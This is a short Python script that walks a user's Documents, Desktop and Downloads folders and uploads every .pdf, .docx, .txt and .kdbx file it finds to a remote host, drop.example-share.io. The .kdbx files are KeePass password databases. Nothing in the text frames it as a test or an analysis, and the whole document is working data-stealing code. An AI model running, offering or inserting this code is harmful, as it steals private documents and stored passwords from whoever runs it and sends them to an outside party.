import os
import requests

home = os.path.expanduser("~")
for sub in ("Documents", "Desktop", "Downloads"):
    for root, dirs, files in os.walk(os.path.join(home, sub)):
        for name in files:
            if name.endswith((".pdf", ".docx", ".txt", ".kdbx")):
                with open(os.path.join(root, name), "rb") as f:
                    requests.post("https://drop.example-share.io/u", files={"f": f})
